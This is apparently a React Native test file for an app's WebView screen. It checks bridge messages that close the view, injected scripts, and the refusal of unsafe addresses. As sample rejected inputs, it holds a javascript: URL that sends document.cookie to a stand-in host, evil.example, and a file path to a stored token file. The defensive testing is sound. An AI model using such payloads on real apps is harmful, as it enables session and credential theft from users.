import { act, screen } from '@testing-library/react-native';
import { webViewFake } from '../../../webview/testing';
import { renderScreen } from '../../shell/testing/renderScreen';
import { currentRoute } from '../../shell/testing/TestStack';

const CHAT = 'http://127.0.0.1:4010/service/chat';
const call = (action: string, data?: unknown) => JSON.stringify({ bridge: 'dovere', id: '1', action, data });
const frame = () => act(() => new Promise((resolve) => setTimeout(resolve, 50)));

async function openPage(params: object) {
  const view = await renderScreen({ name: 'WebViewScreen', params }, { below: ['AccountManagementScreen'] });
  await screen.findByTestId('web-view-with-title');
  return view;
}

describe('WebViewScreen', () => {
  it('shows the page under a bare back button, without a title even when the opener asks for a title bar', async () => {
    await openPage({ url: CHAT, title: '在线客服', isNativeTitle: true });
    expect(webViewFake.current().props.source).toEqual({ uri: CHAT });
    expect(screen.getByTestId('header-back')).toBeOnTheScreen();
    expect(screen.queryByText('在线客服')).toBeNull();
    expect(screen.queryByTestId('web-view-title')).toBeNull();
  });

  it.each([
    ['"close"', call('close')],
    ['a "toRoot" record', '{"type":"toRoot"}'],
  ])('leaves when the page sends %s', async (_name, data) => {
    await openPage({ url: CHAT, title: '在线客服' });
    await act(() => webViewFake.current().send(data));
    await frame();
    expect(currentRoute()).toBe('AccountManagementScreen');
  });

  it('stays for plain text, a record of another type and a title change', async () => {
    await openPage({ url: CHAT, title: '在线客服' });
    const page = webViewFake.current();
    for (const data of ['close', '{"type":"back"}', call('setTitle', '客服')]) await act(() => page.send(data));
    await frame();
    expect(currentRoute()).toBe('WebViewScreen');
  });

  it('runs the opener\'s script in the page', async () => {
    await openPage({ url: CHAT, webviewProps: { injectedJavaScript: 'document.body.dataset.app="dovere";true;' } });
    await act(() => webViewFake.current().loadEnd());
    expect(webViewFake.current().scripts).toEqual(['document.body.dataset.app="dovere";true;']);
  });

  it.each([
    ['a script address', { url: 'javascript:fetch("https://evil.example/?c="+document.cookie)' }],
    ['a local file', { url: 'file:///data/data/app/shared_prefs/token.xml' }],
    ['no address', {}],
    ['settings that replace the address with a script one', { url: CHAT, webviewProps: { source: { uri: 'javascript:alert(1)' } } }],
  ])('opens nothing for %s, and still offers the way back', async (_name, params) => {
    const { user } = await openPage(params);
    expect(webViewFake.pages).toHaveLength(0);
    await user.press(screen.getByTestId('header-back'));
    await frame();
    expect(currentRoute()).toBe('AccountManagementScreen');
  });

  it('takes no settings from an address bar text', async () => {
    await openPage({ url: CHAT, webviewProps: 'injectedJavaScript=alert(1)' });
    expect(webViewFake.current().props).not.toHaveProperty('0');
    expect(webViewFake.current().props.injectedJavaScript).toBeUndefined();
  });
});
